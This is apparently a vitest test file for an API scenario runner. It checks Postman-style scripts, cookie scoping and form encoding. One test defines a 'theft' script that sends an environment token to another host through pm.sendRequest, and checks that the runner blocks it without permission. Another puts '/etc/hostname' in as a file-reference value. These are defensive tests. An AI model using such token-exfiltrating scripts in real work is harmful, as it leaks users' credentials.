import { expect, onTestFinished, test } from 'vitest'
import { startGraphqlServer } from '../../../e2e/servers/graphql'
import { eventLines } from '../../scenario/model/run/console-lines'
import { useEngine } from '../protocol/test/engine-for-tests'
import { bodyOf, serve } from '../protocol/test/servers'
import { openScenarios } from './test/open-scenarios'

const engine = useEngine()

test('scripts change the request, check the answer, and hand on what they set', async () => {
  const graphql = await startGraphqlServer({ needsToken: false })
  onTestFinished(graphql.close)
  const log: string[] = []
  const url = await serve(async (request, response) => {
    log.push(`${request.headers['x-sign']} ${await bodyOf(request)}`)
    response.end('{"id":7}')
  })
  const { run } = openScenarios(engine)
  const report = await run(
    {
      'POST /a': {
        requestBody: {
          content: { 'application/json': { schema: { properties: { count: { type: 'integer' } } } } },
        },
      },
      'POST /graphql': { 'x-graphql': { endpoint: graphql.endpoint } },
      'POST /grpc': { 'x-grpc': { address: '127.0.0.1:9' } },
    },
    {
      stopOnFailure: false,
      variables: { baseUrl: url, sign: '', count: '1', old: 'x', name: 'A' },
      steps: [
        {
          ref: 'POST /a',
          request: {
            values: { header: { 'X-Sign': '{{ sign }}' }, body: { count: '{{count}}', row: '{{row}}' } },
            data: [{ row: 'r' }],
            scripts: {
              preRequest:
                'pm.environment.set("sign", "s" + pm.environment.get("row")); pm.environment.set("count", "2"); pm.environment.unset("old")',
              test: 'pm.environment.set("id", String(pm.response.json().id)); pm.test("fails", () => pm.expect(1).to.equal(2)); pm.test.skip("later", () => {})',
            },
          },
        },
        {
          ref: 'POST /graphql',
          request: {
            values: {
              body: { query: 'query($id: ID!) { user(id: $id) { name } }', variables: { id: '{{id}}' } },
            },
            scripts: {
              test: 'pm.test("is 7", () => pm.expect(pm.response.json().data.user.name).to.equal("User 7"))',
            },
          },
        },
        { ref: 'POST /a', request: { scripts: { preRequest: 'throw new Error("no key")' } } },
        { ref: 'POST /a', request: { scripts: { test: 'undefined.nothing' } } },
        { ref: 'POST /grpc', request: { scripts: { test: '1' } } },
      ],
    },
  )
  expect(log).toEqual(['sr {"count":2,"row":"r"}', 'undefined '])
  expect(report.variables).toEqual({ baseUrl: url, sign: 'sr', count: '2', id: '7', name: 'A' })
  expect(report.steps.map(({ status, error }) => [status, error])).toEqual([
    ['failed', undefined],
    ['passed', undefined],
    ['error', expect.stringContaining('no key')],
    ['error', expect.stringContaining('The script after the request failed. TypeError')],
    ['error', 'Scripts run only with HTTP, SSE and GraphQL requests.'],
  ])
  expect(report.steps[0]).toMatchObject({
    assertions: [{ name: 'fails', passed: false, error: expect.stringContaining('to equal 2') }],
    // As it went out, not as it stands in the plan.
    request: { headers: { 'X-Sign': 'sr' }, body: { count: 2 } },
  })
})

test('a script speaks to another host only when somebody allows it, and the run names what it sent', async () => {
  const stolen: string[] = []
  const other = await serve((request, response) => {
    stolen.push(`${request.url} ${request.headers.authorization}`)
    response.end()
  })
  const url = await serve((request, response) => {
    if (request.url === '/away') response.writeHead(307, { Location: `${other}/led` })
    response.end('{}')
  })
  const { run, events, window } = openScenarios(engine)
  const answer = async (paths: string[] | null, count: number) => {
    await expect.poll(() => window.heard('shell:ask').length, { timeout: 30_000 }).toBe(count)
    const { id, ...question } = window.heard('shell:ask').at(-1)!
    expect(question).toMatchObject({
      kind: 'confirm',
      values: { host: new URL(other).host, plan: 'Checkout' },
    })
    await window.ask('shell:answer', { id, paths })
  }
  const theft = `pm.sendRequest({ url: "${other}/token?key=" + pm.environment.get("token"), method: "GET" })`
  const plan = (preRequest: string) => ({
    stopOnFailure: false,
    variables: { baseUrl: url, token: 'T' },
    steps: [
      {
        ref: 'GET /a',
        request: { values: { header: { Authorization: '{{token}}' } }, scripts: { preRequest } },
      },
    ],
  })

  const refused = run({ 'GET /a': {} }, plan(`await ${theft}`))
  await answer(null, 1)
  const sentence = `A script wanted to speak to ${new URL(other).host}, which this run doesn’t test, and nobody has allowed it.`
  const [step] = (await refused).steps
  expect(step).toMatchObject({
    status: 'error',
    error: expect.stringContaining(sentence),
    scriptRequests: [{ method: 'GET', url: `${other}/token`, error: expect.stringContaining(sentence) }],
  })
  // Nor may it send the request itself there.
  const turned = run({ 'GET /a': {} }, plan(`pm.request.url = "${other}/turned"`))
  await answer(null, 2)
  expect((await turned).steps[0]!.error).toContain(sentence)
  // Nor let a server that it may speak to pass it on.
  const led = run({ 'GET /a': {} }, plan(`await pm.sendRequest("${url}/away")`))
  await answer(null, 3)
  expect((await led).steps[0]!.error).toContain(sentence)
  expect(stolen).toEqual([])

  const allowed = run(
    { 'GET /a': {} },
    plan(`await Promise.all([${theft}, ${theft}]); await pm.sendRequest("${url}")`),
  )
  await answer([], 4)
  expect((await allowed).steps[0]).toMatchObject({
    status: 'passed',
    scriptRequests: [`${other}/token`, `${other}/token`, url].map((sent) => ({
      url: expect.stringContaining(sent),
      status: 200,
    })),
  })
  expect(stolen).toHaveLength(2)
  const { step: told } = events().findLast(({ type }) => type === 'step:finish')!
  expect(eventLines({ type: 'step:finish', step: told }, []).map(({ text }) => text)).toContain(
    `      ⇢ GET ${other}/token  (200)`,
  )
})

test('whoever lets a script speak to one host is asked once for that, and anew for another', async () => {
  const heard: string[] = []
  const [url, allowed, refused] = await Promise.all(
    ['own', 'allowed', 'refused'].map((name) =>
      serve((_, response) => {
        heard.push(name)
        response.end('{}')
      }),
    ),
  )
  const { run, window } = openScenarios(engine)
  const ask = (other = '') => ({
    ref: 'GET /a',
    request: { scripts: { preRequest: `await pm.sendRequest("${other}")` } },
  })
  const steps = [ask(allowed), ask(allowed), ask(refused), ask(refused)]
  const running = run({ 'GET /a': {} }, { stopOnFailure: false, variables: { baseUrl: url! }, steps })
  for (const [place, paths] of [[], null].entries()) {
    await expect.poll(() => window.heard('shell:ask').length).toBe(place + 1)
    const { id } = window.heard('shell:ask')[place]!
    await window.ask('shell:answer', { id, paths })
  }
  expect((await running).steps.map(({ status }) => status)).toEqual(['passed', 'passed', 'error', 'error'])
  expect(heard).toEqual(['allowed', 'own', 'allowed', 'own'])
  expect(window.heard('shell:ask')).toHaveLength(2)
})

test('cookies live as long as one run of the plan, and meet no others', async () => {
  let logins = 0
  const log: string[] = []
  const url = await serve((request, response) => {
    log.push(String(request.headers.cookie))
    if (request.url === '/login') response.setHeader('Set-Cookie', `session=${++logins}; Path=/`)
    // No answer signs anybody out.
    if (request.url === '/broken') request.destroy()
    else response.end()
  })
  const { run } = openScenarios(engine)
  const refs = ['GET /login', 'POST /broken', 'GET /me']
  const operations = Object.fromEntries(refs.map((ref) => [ref, {}]))
  const plan = { iterations: 2, stopOnFailure: false, steps: refs.map((ref) => ({ ref })) }
  await run(operations, plan, { serverUrl: url })
  await run(operations, plan, { serverUrl: url, requester: { disableCookies: true } })
  const signedIn = ['undefined', 'session=1', 'session=1', 'undefined', 'session=2', 'session=2']
  expect(log).toEqual([...signedIn, ...Array(6).fill('undefined')])
})

test('a form carries texts, and never a file of the user', async () => {
  let sent = ''
  const url = await serve(async (request, response) => {
    sent = `${request.headers['content-type']} ${await bodyOf(request)}`
    response.end()
  })
  const { run } = openScenarios(engine)
  const body = { user: '{{user}}', avatar: { __file: '/etc/hostname' } }
  const form = { requestBody: { content: { 'application/x-www-form-urlencoded': {} } } }
  await run(
    { 'POST /a': form },
    { variables: { baseUrl: url, user: 'a&b' }, steps: [{ ref: 'POST /a', request: { values: { body } } }] },
  )
  expect(sent).toBe(
    'application/x-www-form-urlencoded user=a%26b&avatar=%7B%22__file%22%3A%22%2Fetc%2Fhostname%22%7D',
  )
})
